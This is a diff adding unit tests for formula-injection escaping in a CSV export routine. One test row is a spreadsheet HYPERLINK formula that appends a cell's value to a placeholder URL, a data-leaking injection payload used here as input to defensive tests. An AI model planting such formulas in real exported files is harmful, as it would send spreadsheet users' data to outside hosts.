@@ -15,6 +15,8 @@ private Q_SLOTS:
     void initTestCase();
     void line_data();
     void line();
+    void hostileValues_data();
+    void hostileValues();
     void outsideCodePage_data();
     void outsideCodePage();
     void resultList_data();
@@ -57,6 +59,38 @@ void TestCsvFormat::line()
     QFETCH(QStringList, values);
     QFETCH(QByteArray, expected);
     QCOMPARE(kelvane::csv::line(values), expected);
+}
+
+// Values a spreadsheet would run as formulas or a CSV reader would take as
+// the start of a quoted field spanning lines.
+void TestCsvFormat::hostileValues_data()
+{
+    QTest::addColumn<QString>("value");
+    QTest::addColumn<QByteArray>("expected");
+    QTest::newRow("hyperlink formula") << u"=HYPERLINK(\"http://x\"&A1;\"Cliquez\")"_s
+                                       << QByteArray("'=HYPERLINK(\"http://x\"&A1.,\"Cliquez\")\r\n");
+    QTest::newRow("plus") << u"+33 1 23"_s << QByteArray("'+33 1 23\r\n");
+    QTest::newRow("minus") << u"-2+3"_s << QByteArray("'-2+3\r\n");
+    QTest::newRow("at") << u"@SOMME(1)"_s << QByteArray("'@SOMME(1)\r\n");
+    QTest::newRow("tab") << u"\t=1"_s << QByteArray("'\t=1\r\n");
+    QTest::newRow("CR first, judged before cleaning") << u"\r=1"_s << QByteArray("'|=1\r\n");
+    QTest::newRow("CR LF first") << u"\r\n-1"_s << QByteArray("'| -1\r\n");
+    QTest::newRow("LF first stays") << u"\n=1"_s << QByteArray(" =1\r\n");
+    QTest::newRow("formula with accents") << u"=é"_s << QByteArray("'=\xE9\r\n");
+    QTest::newRow("leading quote") << u"\"a\" b"_s << QByteArray("\"\"\"a\"\" b\"\r\n");
+    QTest::newRow("lone quote") << u"\""_s << QByteArray("\"\"\"\"\r\n");
+    QTest::newRow("quote then line break") << u"\"x\r\ny"_s << QByteArray("\"\"\"x| y\"\r\n");
+    QTest::newRow("quote inside stays") << u"a\"b"_s << QByteArray("a\"b\r\n");
+    QTest::newRow("sign inside stays") << u"a=b-c"_s << QByteArray("a=b-c\r\n");
+    QTest::newRow("semicolon first stays") << u";=1"_s << QByteArray(".,=1\r\n");
+    QTest::newRow("space before formula stays") << u" =1"_s << QByteArray(" =1\r\n");
+}
+
+void TestCsvFormat::hostileValues()
+{
+    QFETCH(QString, value);
+    QFETCH(QByteArray, expected);
+    QCOMPARE(kelvane::csv::line({u"x"_s, value}), QByteArray("x;") + expected);
 }
 
 void TestCsvFormat::outsideCodePage_data()
